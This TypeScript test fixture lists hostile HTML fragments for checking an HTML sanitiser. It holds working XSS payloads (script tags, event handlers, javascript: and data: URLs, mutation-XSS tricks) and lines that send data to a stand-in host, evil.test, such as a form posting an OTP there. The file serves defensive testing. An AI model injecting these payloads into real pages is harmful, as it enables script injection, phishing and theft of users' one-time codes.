/*
 * Service HTML as a broken or hijacked service might send it: every way we
 * know for a fragment to run script, leave the app's page, post a form, frame
 * another document or pass for the app's own controls. Shared by the
 * sanitiser's unit tests and the browser journey that sends each one through
 * every screen that shows service HTML.
 */

export interface HostileVector {
  name: string;
  /**
   * The fragment; `run` is a script statement that reports the vector as run
   * (in the browser it calls a function every frame of the page has).
   */
  html: (run: string) => string;
}

/** Every character of the text as a decimal character reference. */
function decimalEntities(text: string): string {
  return [...text].map((char) => `&#${char.codePointAt(0)};`).join('');
}

function base64(text: string): string {
  return btoa(text);
}

export const HOSTILE_VECTORS: readonly HostileVector[] = [
  // Scripts
  { name: 'script element', html: (run) => `<script>${run}</script>` },
  {
    name: 'script from another host',
    html: () => '<script src="https://evil.test/steal.js"></script>',
  },
  { name: 'script in capitals, split tag', html: (run) => `<SCRIPT >${run}</SCRIPT >` },
  {
    name: 'script nested in its own name',
    html: (run) => `<scr<script>ipt>${run}</scr</script>ipt>`,
  },
  { name: 'unclosed script', html: (run) => `<p>text<script>${run}` },
  // Event handlers
  { name: 'img onerror', html: (run) => `<img src="x" onerror="${run}">` },
  { name: 'unclosed img with onerror', html: (run) => `<img src=x onerror=${run} ` },
  { name: 'body onload', html: (run) => `<body onload="${run}"><p>body</p></body>` },
  {
    name: 'details ontoggle',
    html: (run) => `<details open ontoggle="${run}"><summary>more</summary>x</details>`,
  },
  {
    name: 'autofocus onfocus',
    html: (run) =>
      `<input autofocus onfocus="${run}"><p tabindex="0" autofocus onfocus="${run}">p</p>`,
  },
  {
    name: 'media onerror',
    html: (run) =>
      `<video src="x" onerror="${run}" autoplay></video><audio src="x" onerror="${run}"></audio>` +
      `<video><source src="x" onerror="${run}"></video>`,
  },
  // Addresses that run script
  { name: 'javascript: link', html: (run) => `<a href="javascript:${run}">tap</a>` },
  {
    name: 'javascript: in decimal character references',
    html: (run) => `<a href="${decimalEntities(`javascript:${run}`)}">tap</a>`,
  },
  {
    name: 'javascript: with tab, newline and leading space',
    html: (run) =>
      `<a href="jav&#x09;ascript:${run}">a</a><a href="java\nscript:${run}">b</a>` +
      `<a href=" &#x20;javascript:${run}">c</a><a href="&#1;javascript:${run}">d</a>`,
  },
  {
    name: 'javascript&colon; and upper case',
    html: (run) => `<a href="javascript&colon;${run}">a</a><a href="JaVaScRiPt:${run}">b</a>`,
  },
  { name: 'vbscript: link', html: () => '<a href="vbscript:msgbox(1)">tap</a>' },
  {
    name: 'data: document link',
    html: (run) => `<a href="data:text/html;base64,${base64(`<script>${run}</script>`)}">tap</a>`,
  },
  {
    name: 'data: pictures that are documents',
    html: (run) =>
      `<img src="data:image/svg+xml;base64,${base64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${run}"/>`)}">` +
      `<img src="data:text/html,<script>${run}</script>">`,
  },
  {
    name: 'addresses outside web, telephone and mail',
    html: () =>
      '<a href="intent://scan/#Intent;scheme=zxing;end">a</a><a href="file:///etc/passwd">b</a>' +
      '<a href="blob:https://evil.test/1">c</a><a href="sms:+911234567890">d</a>' +
      '<a href="//evil.test/away">e</a><a href="/login">f</a><a href="#top">g</a>',
  },
  {
    name: 'javascript: in cite, poster and background',
    html: (run) =>
      `<blockquote cite="javascript:${run}">q</blockquote>` +
      `<table background="javascript:${run}"><tr><td>t</td></tr></table>`,
  },
  // SVG and MathML
  { name: 'svg onload', html: (run) => `<svg onload="${run}"></svg>` },
  { name: 'svg script', html: (run) => `<svg><script>${run}</script></svg>` },
  {
    name: 'svg link with xlink:href',
    html: (run) => `<svg><a xlink:href="javascript:${run}"><text x="0" y="20">tap</text></a></svg>`,
  },
  {
    name: 'svg animate that sets a link',
    html: (run) =>
      `<svg><a><animate attributeName="href" values="javascript:${run}"/><text x="0" y="20">tap</text></a></svg>`,
  },
  {
    name: 'svg use of a data: document',
    html: (run) =>
      `<svg><use href="data:image/svg+xml;base64,${base64(`<svg id="x" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="${run}"/></svg>`)}#x"/></svg>`,
  },
  { name: 'MathML link', html: (run) => `<math href="javascript:${run}"><mi>tap</mi></math>` },
  // Mutation and namespace confusion
  {
    name: 'MathML and style namespace confusion',
    html: (run) => `<math><mtext><table><mglyph><style><img src=x onerror="${run}">`,
  },
  {
    name: 'form inside MathML',
    html: (run) =>
      `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${run}">`,
  },
  {
    name: 'svg closed by a paragraph',
    html: (run) => `<svg></p><style><a id="</style><img src=1 onerror=${run}>">`,
  },
  {
    name: 'noscript title',
    html: (run) => `<noscript><p title="</noscript><img src=x onerror=${run}>"></noscript>`,
  },
  {
    name: 'template and textarea contents',
    html: (run) =>
      `<template><img src=x onerror="${run}"></template>` +
      `<textarea><img src=x onerror="${run}"></textarea><title><img src=x onerror="${run}"></title>`,
  },
  {
    name: 'markup nested in tag names',
    html: (run) => `<<img src=x onerror=${run}>img src=x onerror=${run}>`,
  },
  // Frames and plug-ins
  { name: 'iframe javascript:', html: (run) => `<iframe src="javascript:${run}"></iframe>` },
  {
    name: 'iframe srcdoc',
    html: (run) => `<iframe srcdoc="<script>${run}</script>"></iframe>`,
  },
  {
    name: 'object and embed',
    html: (run) =>
      `<object data="javascript:${run}"></object>` +
      `<embed src="data:text/html;base64,${base64(`<script>${run}</script>`)}">`,
  },
  {
    name: 'frameset and portal',
    html: () =>
      '<frameset><frame src="https://evil.test/frame"></frameset><portal src="https://evil.test/"></portal>',
  },
  // Leaving the page
  {
    name: 'base address with a relative link',
    html: () => '<base href="https://evil.test/"><a href="login">sign in again</a>',
  },
  {
    name: 'meta refresh',
    html: (run) =>
      `<meta http-equiv="refresh" content="0;url=javascript:${run}">` +
      '<meta http-equiv="refresh" content="0;url=https://evil.test/">',
  },
  {
    name: 'form posting the OTP away',
    html: () =>
      '<form action="https://evil.test/steal" method="post"><input name="otp" value="1234">' +
      '<button type="submit">Send</button></form>',
  },
  {
    name: 'formaction outside a form',
    html: (run) =>
      `<button form="x" formaction="javascript:${run}">go</button>` +
      `<input type="image" src="https://evil.test/b.png" formaction="javascript:${run}">` +
      `<isindex action="javascript:${run}" type="image">`,
  },
  {
    name: 'image map areas',
    html: (run) =>
      '<img src="https://evil.test/m.png" usemap="#m" alt="map"><map name="m">' +
      `<area shape="default" href="javascript:${run}"><area shape="rect" coords="0,0,9,9" href="https://evil.test/away"></map>`,
  },
  {
    name: 'target=_blank without opener protection',
    html: () =>
      '<a href="https://evil.test/tab" target="_blank">new tab</a>' +
      '<a href="https://evil.test/top" target="_top" rel="opener">top</a>',
  },
  {
    name: 'link ping',
    html: () => '<a href="https://example.com/read" ping="https://evil.test/ping">read</a>',
  },
  // Styles
  {
    name: 'CSS expression and url(javascript:)',
    html: (run) =>
      `<div style="width:expression(${run})">a</div>` +
      `<div style="background:url(javascript:${run}), url(https://evil.test/track.png)">b</div>`,
  },
  {
    name: 'style sheet and linked style',
    html: (run) =>
      `<style>@import 'https://evil.test/x.css'; body { background: url("javascript:${run}") }</style>` +
      '<link rel="stylesheet" href="https://evil.test/x.css"><link rel="import" href="https://evil.test/x.html">',
  },
  // Passing for the app
  {
    name: 'open dialog and popover',
    html: () =>
      '<dialog open><p>Your session ended. Sign in again.</p></dialog>' +
      '<div popover id="p">popover</div>',
  },
  {
    name: 'element names that shadow page globals',
    html: () =>
      '<img name="xssClobber" id="xssClobber" src="https://example.com/a.png" alt="">' +
      '<a id="config" href="https://example.com/">config</a>',
  },
];
